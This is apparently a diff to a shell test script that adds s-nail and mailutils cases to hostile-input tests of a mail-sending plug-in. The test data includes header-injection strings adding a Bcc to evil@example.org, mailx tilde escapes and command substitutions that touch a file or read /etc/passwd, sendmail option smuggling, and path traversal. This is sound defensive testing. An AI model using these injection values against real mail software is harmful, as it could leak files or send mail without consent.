@@ -16,7 +16,8 @@
 #
 #     hostile.sh FOLVHOST PLUGIN CLIENT-PLUGIN RECORD-ARGS CASE
 #
-# CASE: kmail, evolution, mozilla, netscape, thunderbird, system-mail, mutt,
+# CASE: kmail, evolution, mozilla, netscape, thunderbird, system-mail (by
+# bsd-mailx), system-mail-s-nail, system-mail-mailutils, mutt,
 # xdg-email-thunderbird, xdg-email-generic.
 . "$(dirname "$0")/lib.sh"
 folvhost=$1
@@ -68,7 +69,7 @@ a,attachment=file:///etc/passwd
 it's \"q\""
 crlf_title="x${cr}${nl}Bcc: evil@example.org"
 
-xdg_env=
+extra_env=
 case $case_ in
 kmail | evolution | mozilla | netscape | thunderbird)
     ln -s "$record_args" "$work/bin/$case_" ;;
@@ -90,7 +91,7 @@ xdg-email-*)
     printf '[Desktop Entry]\nType=Application\nName=Mail\nExec=%s %%u\nMimeType=x-scheme-handler/mailto;\n' \
         "$handler" > "$work/home/.local/share/applications/pw-mail.desktop"
     # A display, so that xdg-open looks for the handler of the scheme.
-    xdg_env="XDG_DATA_HOME=$work/home/.local/share XDG_DATA_DIRS=$work/share XDG_CONFIG_DIRS=$work/xdg DISPLAY=:99"
+    extra_env="XDG_DATA_HOME=$work/home/.local/share XDG_DATA_DIRS=$work/share XDG_CONFIG_DIRS=$work/xdg DISPLAY=:99"
     mkdir "$work/measure"
     : > "$work/measure/injections" ;;
 system-mail)
@@ -98,6 +99,17 @@ system-mail)
     [ -x "$mailx" ] || { fail "$case_" "bsd-mailx is needed (tools/install-packages)"; finish; }
     ln -s "$mailx" "$work/bin/mailx"
     echo "set sendmail=$fixtures/capture-sendmail" > "$work/mailrc" ;;
+system-mail-*)
+    # Each by its own path, delivering as sendmail does (a Bcc line reaches
+    # no one); s-nail reads no system file of the machine's.
+    case $case_ in
+    *s-nail) mailx=/usr/bin/s-nail rc="set mta=$fixtures/delivering-sendmail${nl}unset save" ;;
+    *) mailx=/usr/bin/mail.mailutils rc="set sendmail=\"sendmail://$fixtures/delivering-sendmail\"" ;;
+    esac
+    [ -x "$mailx" ] || { fail "$case_" "$mailx is needed (tools/install-packages)"; finish; }
+    ln -s "$mailx" "$work/bin/mailx"
+    printf 'set dot\n%s\n' "$rc" > "$work/mailrc"
+    extra_env="PW_DELIVERY_DIR=$work/capture MAILX_NO_SYSTEM_RC=1" ;;
 mutt)
     tmux=$(command -v tmux) && mutt=$(readlink -f "$(command -v mutt)") ||
         { fail "$case_" "mutt and tmux are needed (tools/install-packages)"; finish; }
@@ -111,7 +123,7 @@ mutt)
     exit 2 ;;
 esac
 client=$case_
-[ "$client" = system-mail ] && client=ucbmail
+case $client in system-mail*) client=ucbmail ;; esac
 case $client in xdg-email-*) client=xdg-email ;; esac
 printf '[UnixPostwickPrefs]\nSelectedClient=%s\n' "$client" > "$work/prefs.ini"
 
@@ -151,7 +163,7 @@ session() {
         FOLVHOST_TMPDIR="$work/tmp" PW_RECORD_ARGS="$work/args" PW_CAPTURE="$work/capture/sent" \
         LANG=C.UTF-8 TERM=xterm PW_TMUX="${tmux:-}" PW_TMUX_SOCKET="${socket:-}" \
         PW_SENDMAIL="$fixtures/launcher-sendmail" PW_CAPTURE_DIR="$work/capture" \
-        PW_MUTT_TMPDIR="$work/mutt-tmp" $xdg_env "$@" \
+        PW_MUTT_TMPDIR="$work/mutt-tmp" $extra_env "$@" \
         "$folvhost" --plugin "$plugin" --plugin "$client_plugin" --prefs "$work/prefs.ini" \
         --script "$work/script" --transcript ${doc:+"$doc"}
 }
@@ -202,7 +214,7 @@ expected_fields() {
         [ -n "$subject" ] && field subject "$subject"
         [ -n "$body" ] && field body "$body"
         [ -n "$attach" ] && field attachment "$attach" ;;
-    system-mail)
+    system-mail*)
         # What went through the Compose Email dialog, whose fields keep one
         # line end of a CR LF (another plug-in's silent send has none).
         m_to=$to m_subject=$subject m_body=$body
@@ -212,6 +224,16 @@ expected_fields() {
             m_body=$(printf '%s' "$body" | perl -0777 -pe 's/\r\n/\n/g')
         fi
         r_to=$(recipients "$m_to")
+        if [ "$case_" != system-mail ]; then
+            # s-nail and mailutils write headers of their own; what they
+            # were given is asked of the subject, the body and the
+            # recipients (checked_recipients).
+            # They trim the blanks around a subject.
+            field subject "$(printf '%s' "$m_subject" | perl -0777 -pe 's/[\x00-\x1f\x7f]/ /g; s/^ +//')"
+            field body "$m_body$nl"
+            [ -n "$attach" ] && field begin "$(printf '%s' "${attach##*/}" | perl -0777 -pe 's/[\x00-\x1f\x7f]/_/g')"
+            return 0
+        fi
         # mailx hands the message to sendmail -t: the headers alone say
         # where it goes.
         field sendmail-argument -i; field sendmail-argument -t
@@ -246,6 +268,20 @@ check_input() {
     system-mail)
         await "$work/capture/sent" || { fail "$label" "sendmail was never run"; return 1; }
         "$fields" capture "$work/capture/sent" > "$work/got" ;;
+    system-mail-*)
+        if ! await "$work/capture/recipients"; then
+            # s-nail sends to no file, program or non-address, and mailutils
+            # to no address it cannot read: with no recipient left, each
+            # says so and sends nothing.
+            case $out in
+            *"message not sent"* | *"Cannot parse address"*)
+                check_untouched "$label" && pass "$label (${case_#system-mail-} sent nothing)"; return ;;
+            esac
+            fail "$label" "sendmail was never run"
+            return 1
+        fi
+        checked_recipients "$label" || return 1
+        "$fields" delivered "$work/capture" | grep -v '^recipient=' > "$work/got" ;;
     mutt) check_mutt "$label" || return 1 ;;
     *)
         await "$work/args" || { fail "$label" "$case_ was never started"; return 1; }
@@ -361,9 +397,12 @@ check_attachment() {
             qpdf --check "$attach" > /dev/null 2>&1 ||
             { fail "$1" "the copy is not a PDF in the plug-in's folder: $attach"; return 1; } ;;
     esac
-    [ "$case_" = system-mail ] || return 0
-    # The message, without the arguments before it.
-    perl -0777 -pe 's/^.*\0//s' "$work/capture/sent" | uudecode -o "$work/capture/decoded" 2> /dev/null ||
+    case $case_ in
+    system-mail) perl -0777 -pe 's/^.*\0//s' "$work/capture/sent" > "$work/capture/body" ;;
+    system-mail-*) ;;
+    *) return 0 ;;
+    esac
+    uudecode -o "$work/capture/decoded" "$work/capture/body" 2> /dev/null ||
         { fail "$1" "uudecode found no attachment in what mailx sent"; return 1; }
     if [ -n "$copy_of" ]; then
         qpdf --check "$work/capture/decoded" > /dev/null 2>&1
@@ -399,17 +438,32 @@ answer_refusal() {
     return 0
 }
 
+# Everyone s-nail or mailutils sent the message to was written among the
+# recipients: a name without a domain gets the machine's.
+checked_recipients() {
+    m=$to
+    [ -z "${silent:-}" ] && m=$(printf '%s' "$to" | perl -0777 -pe 's/\r\n/\n/g')
+    given=" $(recipients "$m") $(recipients "$cc") $(recipients "$bcc") "
+    host=$(uname -n)
+    while IFS= read -r r; do
+        case $given in
+        *"$r"* | *"${r%@"$host"}"*) ;;
+        *) out=$(cat "$work/capture/recipients"); fail "$1" "the message went to $r"; return 1 ;;
+        esac
+    done < "$work/capture/recipients"
+}
+
 # The script's answers after Email is pressed: system mail asks for the
 # recipient in its dialog; the other clients ask nothing.
 answer_compose() {
-    [ "$case_" = system-mail ] || return 0
+    case $case_ in system-mail*) ;; *) return 0 ;; esac
     printf '\ndialog unixComposeEmail\n    type %s %s\n    press ok\nend ok' "'to  '" "$(quoted "$1")"
 }
 
 # With no recipient in the record, system mail's dialog and Mutt ask for
 # one, and the test gives it.
 answered_to() {
-    case $case_ in system-mail | mutt) to=ann@example.org ;; esac
+    case $case_ in system-mail* | mutt) to=ann@example.org ;; esac
 }
 
 # own_file NAME: the document saved under that name, sent as it is.
@@ -501,10 +555,10 @@ end ok"
 defaults() {
     given_to=$2 to=$2 cc=$3 bcc=$4 subject=$5 body=$6 attach="$fixtures/$1" copy_of=
     confirm=
-    [ "$case_" = system-mail ] && confirm='
+    case $case_ in system-mail*) confirm='
 dialog unixComposeEmail
     press ok
-end ok'
+end ok' ;; esac
     session "$fixtures/$1" "button \"FolvPostwick:Postwick\"$confirm$(answer_refusal)"
     check_input "script defaults of $1"
 }
@@ -529,7 +583,7 @@ defaults hostile-defaults-object.pdf "ann@example.org${cr}${nl}Bcc: evil@example
     "~! touch pwned${nl}~b evil@example.org${nl}\$(touch pwned)\`touch pwned\`|touch pwned"
 defaults hostile-defaults-function.pdf "mailto:evil@example.org?attach=/etc/passwd" "-oQ/tmp/x" \
     "|touch pwned" "it's \"q\"${ctl}" "${cr}${nl}Bcc: evil@example.org${nl}../../etc/passwd"
-if [ "$case_" = system-mail ]; then
+if [ "$case_" != "${case_#system-mail}" ]; then
     # A person cannot type a line end into the one-line fields.
     typed "ann@example.org${tab}Bcc: evil@example.org" "x${tab}Bcc: evil@example.org" \
         "~! touch pwned${nl}~b evil@example.org${nl}~r /etc/passwd${nl}.${nl}end"
@@ -544,7 +598,7 @@ record to="mailto:evil@example.org?attach=/etc/passwd" cc="--" bcc="-oQ/tmp/x" s
 record to="-oQ/tmp/x" cc="?attach=/etc/passwd" bcc="../../etc/passwd" \
     subject="it's \"q\" --attach=/etc/passwd" message="'\"${ctl}"
 record to="o'brien@example.org" cc="x'" bcc="'" subject="'" message="'"
-if [ -n "$xdg_env" ]; then
+if [ "$case_" != "${case_#xdg-email}" ]; then
     # The measure: fields the handler read that were never sent.
     echo "through $case_: $(grep -c '^sent' "$work/measure/injections") messages handed over," \
         "$(awk '$1 == "sent" { n += $2 } END { print n + 0 }' "$work/measure/injections") injections," \
